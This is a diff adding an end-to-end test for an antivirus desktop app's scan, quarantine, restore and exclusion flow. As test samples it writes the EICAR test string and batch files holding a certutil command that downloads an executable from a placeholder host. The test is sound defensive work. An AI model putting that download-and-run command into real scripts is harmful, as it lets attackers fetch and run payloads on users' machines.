@@ -1,0 +1,75 @@
+import assert from "node:assert/strict";
+import { chmodSync, existsSync, mkdirSync, readFileSync, statSync, utimesSync, writeFileSync } from "node:fs";
+import { dirname, join } from "node:path";
+import test from "node:test";
+import { privateHome } from "../driver/driver.mjs";
+import { Window, until } from "./window.mjs";
+
+// Put together here, so that this file is none.
+const eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
+const suspicious = (name) => `rem ${name}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n`;
+/** Nobody listens there: the cloud knows nothing. */
+const noCloud = { QUELVANE_API_BASE_URL: "http://127.0.0.1:9" };
+
+const inFrame = (page) => `//nav//a[contains(., '${page}')]`;
+const button = (label) => `//button[.='${label}']`;
+const answer = (label) => `//*[@role='alertdialog']//button[.='${label}']`;
+const record = (file) => `//*[contains(@class, 'record')][.//*[@title='${file}']]`;
+
+test("people scan, decide and get a file back whole, and the next scan leaves alone what is settled", async (t) => {
+  const home = privateHome(t);
+  const file = (path, content) => {
+    const made = join(home, path);
+    mkdirSync(dirname(made), { recursive: true });
+    writeFileSync(made, content);
+    return made;
+  };
+  const window = await Window.open(t, home, noCloud);
+  await until("the splash is gone", () => window.run(() => !document.getElementById("splash")));
+
+  // It would take the files before the scan sees them.
+  await window.click(inFrame("Protection"));
+  await window.click("//input[@aria-label='Real-Time Protection']");
+  await window.click(answer("Turn off"));
+  await window.shows("Real-Time Protection is off.");
+  const virus = file("Downloads/new/things/eicar.com", eicar);
+  chmodSync(virus, 0o640);
+  utimesSync(virus, 1_600_000_000.25, 1_600_000_000.25);
+  file("Downloads/safe.bat", suspicious("safe"));
+  file("Downloads/tools/tool.bat", suspicious("tool"));
+  for (let i = 0; i < 5000; i++) file(`Documents/many/${i % 50}/${i}.sh`, `echo ${i}\n`.repeat(2500));
+
+  const scan = async () => {
+    await window.click("//button[@aria-label='Start (Quick Scan)']");
+    const seen = new Set();
+    await until("the scan has ended", async () => {
+      const percent = await window.run(() => document.querySelector(".percent")?.textContent);
+      if (percent) seen.add(percent);
+      return !percent && window.run(() => document.querySelector("h1").textContent !== "Scan");
+    });
+    return seen;
+  };
+  await window.click(inFrame("Scan"));
+  assert.ok((await scan()).size > 1, "the progress moves");
+  await window.shows("2 files wait for your decision");
+  assert.equal(existsSync(virus), false);
+
+  await window.click(record("safe.bat") + button("Not a threat"));
+  await window.shows("1 file waits for your decision");
+  await window.click(record("tool.bat") + "//button[@aria-haspopup]");
+  await window.click(button("Exclude its folder"));
+  await window.shows("Nothing waits for your decision");
+
+  await window.click(inFrame("Quarantine"));
+  await window.click(button("Restore"));
+  await window.click(answer("Restore"));
+  await window.shows("Nothing is in quarantine");
+  assert.equal(readFileSync(virus, "utf8"), eicar);
+  assert.deepEqual([statSync(virus).mode & 0o777, statSync(virus).mtimeMs], [0o640, 1_600_000_000_250]);
+
+  await window.click(inFrame("Scan"));
+  await window.click(button("New scan"));
+  await scan();
+  await window.shows("No threats found");
+  assert.ok(existsSync(virus));
+});
